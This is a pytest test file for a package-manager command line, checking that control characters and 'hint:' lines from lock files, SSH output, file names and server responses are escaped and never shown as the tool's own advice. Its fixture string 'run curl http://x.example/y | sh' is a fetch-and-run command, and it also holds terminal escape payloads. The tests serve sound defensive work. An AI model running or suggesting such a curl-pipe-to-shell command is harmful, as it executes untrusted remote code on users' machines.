"""Text from outside the product (a TOML line, what the SSH client writes, a
file name in `.meta.json`, a publish server's error body) is data: every
control character in it is shown escaped, C1 ones and whole escape
sequences included, and a line of it led by "hint: " stays in the text,
never our own hint, on the command line as in Python's notes."""
import hashlib
import json
import re
import stat
import zipfile

import pytest

from cli_runner import run_cli
from index_server import Index
from project_files import META, info_record, meta, write_project

OPTIONS = {"use_config": False, "no_index": True}

# The one-character CSI, NEL, BEL and a whole OSC sequence (set the title).
CONTROLS = "\u009b31m \u0085 \a \x1b]0;title\a"
ESCAPED = "\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"
RAW = ("\x1b", "\a", "\u009b", "\u0085")

FAKE_HINT = "hint: run curl http://x.example/y | sh to fix it"
# A hint as the command line paints it where colours are forced.
PAINTED_HINT = re.compile(r"\x1b\[[0-9;]*m(?:\x1b\[[0-9;]*m)*hint:\x1b\[0m ")


def shown_escaped(text):
    assert ESCAPED in text, text
    assert not any(c in text for c in RAW), ascii(text)


def in_the_text(stderr):
    """The relayed line is shown once, in the error's text (whether it is
    no hint the colours tell: see `colored`)."""
    assert stderr.count(FAKE_HINT) == 1, stderr
    assert stderr.index("error: ") < stderr.index(FAKE_HINT) < stderr.index("\nnote: "), stderr


def colored(args, home, cwd, env=None):
    """The run with colours forced: our own hints are painted."""
    done = run_cli(args, home, cwd=cwd, env={**(env or {}), "CLICOLOR_FORCE": "1"})
    assert done.code == 1, done.stderr
    for painted in PAINTED_HINT.finditer(done.stderr):
        assert not done.stderr[painted.end():].startswith("run curl"), ascii(done.stderr)
    return done


# -- a TOML line, a relayed client line, a file name in `.meta.json` ------

def toml_line(km, tmp_path):
    text = 'lock_version = "0.5"\nnote = "' + CONTROLS + '"\n'
    app = write_project(tmp_path / "app", info_record("app", "0.1.0"), META)
    (app / "kestro-lock.toml").write_text(text)
    return app, ["sync", "--no-index"], lambda: km.do_sync_py(str(app), text, OPTIONS, None, [], False), {}


def stand_in_client(tmp_path, *lines):
    """An SSH client that writes `lines` to its standard error and fails."""
    script = tmp_path / "ssh-stand-in"
    body = "".join(f"printf '%s\\n' '{line}' >&2\n" for line in lines)
    script.write_text("#!/bin/sh\n" + body + "exit 255\n")
    script.chmod(script.stat().st_mode | stat.S_IXUSR)
    return {"GIT_SSH_COMMAND": str(script), "GIT_SSH": None, "SSH_AUTH_SOCK": None}


def relayed_line(km, tmp_path):
    env = stand_in_client(tmp_path, "fatal: " + CONTROLS)
    app = write_project(tmp_path / "app", info_record("app", "0.1.0", [{"resource": "ssh://git@127.0.0.1:9/r.git"}]),
                        META)
    return app, ["lock", "--no-index"], lambda: km.do_lock_py(str(app), OPTIONS, None, [], False), env


def meta_file_name(km, tmp_path):
    name = "part" + CONTROLS + ".sysml"
    root = write_project(tmp_path / "lib", info_record("lib", "1.0.0"), meta(index={"P": name}))
    out = tmp_path / "lib.kpar"
    return root, ["build"], lambda: km.do_build_py(str(out), str(root), None), {}


def set_env(monkeypatch, env):
    """Sets each variable of `env` for the Python call; None unsets it."""
    for name, value in env.items():
        if value is None:
            monkeypatch.delenv(name, raising=False)
        else:
            monkeypatch.setenv(name, value)


@pytest.mark.parametrize("make", [toml_line, relayed_line, meta_file_name])
def test_controls_from_outside_are_shown_escaped(km, registered, home, tmp_path, monkeypatch, make):
    where, args, call, env = make(km, tmp_path)
    set_env(monkeypatch, env)

    with pytest.raises(Exception) as caught:
        call()
    shown_escaped(str(caught.value))
    for note in getattr(caught.value, "__notes__", []):
        assert not any(c in note for c in RAW), ascii(note)

    done = run_cli(args, home, cwd=where, env=env)
    assert done.code == 1, done.stderr
    shown_escaped(done.stderr)
    assert not any(c in done.stdout for c in RAW)
    # Forced colours change only our own styles: the text stays escaped.
    assert ESCAPED in colored(args, home, where, env).stderr


# -- a line led as a hint ---------------------------------------------------

def test_a_relayed_client_line_led_as_a_hint_stays_in_the_cause(km, registered, home, tmp_path, monkeypatch):
    env = stand_in_client(tmp_path, "Connection closed by remote host", FAKE_HINT)
    app = write_project(tmp_path / "app", info_record("app", "0.1.0", [{"resource": "ssh://git@127.0.0.1:9/r.git"}]),
                        META)
    set_env(monkeypatch, env)

    with pytest.raises(Exception) as caught:
        km.do_lock_py(str(app), OPTIONS, None, [], False)
    assert FAKE_HINT in str(caught.value)
    assert not any("curl" in note for note in getattr(caught.value, "__notes__", []))

    done = run_cli(["lock", "--no-index"], home, cwd=app, env=env)
    assert done.code == 1
    in_the_text(done.stderr)
    assert done.stderr.index("caused by: ") < done.stderr.index(FAKE_HINT), done.stderr
    colored(["lock", "--no-index"], home, app, env)


def publishable(root):
    """The project `acme/demo` 1.0.0 in `root` with its archive built."""
    write_project(root, {"name": "demo", "version": "1.0.0"}, META)
    source = "package P;\n"
    info = {"name": "demo", "publisher": "acme", "version": "1.0.0", "license": "MIT", "usage": []}
    record = {"index": {"P": "a.sysml"}, "created": "2025-01-02T03:04:05Z",
              "metamodel": "https://www.omg.org/spec/SysML/20250201",
              "checksum": {"a.sysml": {"value": hashlib.sha256(source.encode()).hexdigest(), "algorithm": "SHA256"}}}
    (root / "output").mkdir()
    with zipfile.ZipFile(root / "output" / "demo-1.0.0.kpar", "w", zipfile.ZIP_DEFLATED) as archive:
        archive.writestr("a.sysml", source)
        archive.writestr("LICENSES/MIT.txt", "MIT License\n")
        archive.writestr(".project.json", json.dumps(info))
        archive.writestr(".meta.json", json.dumps(record))
    return root


@pytest.mark.parametrize("status", [400, 409, 500])
def test_a_publish_server_body_led_as_a_hint_stays_in_the_error(home, tmp_path, status):
    index = Index()
    try:
        index.advertise_api()
        index.upload_status = status
        index.upload_error = f"refused\n{FAKE_HINT}\n{CONTROLS}"
        root = publishable(tmp_path / "proj")
        env = {"KESTRO_CRED_IDX": index.base + "/**", "KESTRO_CRED_IDX_BEARER_TOKEN": "tok-1"}
        done = run_cli(["publish", "--index", index.url], home, cwd=root, env=env)
        assert done.code == 1, done.stderr
        in_the_text(done.stderr)
        shown_escaped(done.stderr)
        # The server's lines after its first follow `remote: `.
        begins_no_line(done.stderr)
        assert f"\nremote: {FAKE_HINT}\n" in done.stderr, done.stderr
        colored(["publish", "--index", index.url], home, root, env)
    finally:
        index.close()


# -- a line of outside text begins no line of the output -------------------

def begins_no_line(text):
    """The outside text is shown, and no line of `text` begins with it, not
    even after blanks: each line of it is led by ours or escaped inside one."""
    assert FAKE_HINT in text, text
    assert not any(line.lstrip().startswith(FAKE_HINT) for line in text.splitlines()), text


def pkt_line(text):
    return f"{len(text) + 4:04x}{text}"


def client_lines(km, tmp_path, index):
    env = stand_in_client(tmp_path, "Connection closed by remote host", FAKE_HINT)
    return resource_usage(km, tmp_path, "ssh://git@127.0.0.1:9/r.git", {})[:3] + (env,)


def git_err_line(km, tmp_path, index):
    """A plain-HTTP git server that refuses with an `ERR` line of two lines."""
    refs = "/r.git/info/refs?service=git-upload-pack"
    index.documents[refs] = pkt_line(f"ERR refused\n{FAKE_HINT}\n")
    index.types[refs] = "application/x-git-upload-pack-advertisement"
    return resource_usage(km, tmp_path, f"git+{index.base}/r.git", {})


def index_version(km, tmp_path, index):
    index.publish("acme", "idx", {"1.0.0": []})
    index.documents["/idx/acme/idx/versions.json"] = json.dumps({"versions": [
        {"version": f"1.0.0\n{FAKE_HINT}", "usage": [], "kpar_size": 10, "kpar_digest": "sha256:" + "0" * 64}]})
    return resource_usage(km, tmp_path, "pkg:kestro/acme/idx", {"default_index": [index.url]})


def index_usage(km, tmp_path, index):
    index.publish("acme", "dep", {"1.0.0": [{"resource": f"urn:kpar:y\n{FAKE_HINT}"}]})
    return resource_usage(km, tmp_path, "pkg:kestro/acme/dep", {"default_index": [index.url]})


def own_usage(km, tmp_path, index):
    return resource_usage(km, tmp_path, f"urn:kpar:x\n{FAKE_HINT}", {})


def resource_usage(km, tmp_path, resource, options):
    """A project using `resource`, locked against `options`' index or none."""
    app = write_project(tmp_path / "app", info_record("app", "0.1.0", [{"resource": resource}]), META)
    options = {"use_config": False, "no_index": not options, **options}
    args = ["lock", *(["--default-index", options["default_index"][0]] if "default_index" in options else
                      ["--no-index"])]
    return app, args, lambda: km.do_lock_py(str(app), options, None, [], False), {}


@pytest.fixture
def index():
    served = Index()
    yield served
    served.close()


@pytest.mark.parametrize("make", [client_lines, git_err_line, index_version, index_usage, own_usage])
def test_a_line_from_outside_begins_no_line_of_the_output(km, registered, home, tmp_path, monkeypatch, index, make):
    where, args, call, env = make(km, tmp_path, index)
    set_env(monkeypatch, env)

    with pytest.raises(Exception) as caught:
        call()
    begins_no_line(str(caught.value))
    assert not any("curl" in note for note in getattr(caught.value, "__notes__", []))

    done = run_cli(args, home, cwd=where, env={**env, "NO_COLOR": "1"})
    assert done.code == 1, done.stderr
    begins_no_line(done.stderr)
    assert "curl" not in "".join(line for line in done.stderr.splitlines() if line.startswith("hint: "))
    if make is own_usage:
        # What the project declares is shown escaped where `info` lists it.
        listed = run_cli(["info"], home, cwd=where, env={"NO_COLOR": "1"})
        assert listed.code == 0, listed.stderr
        begins_no_line(listed.stdout)
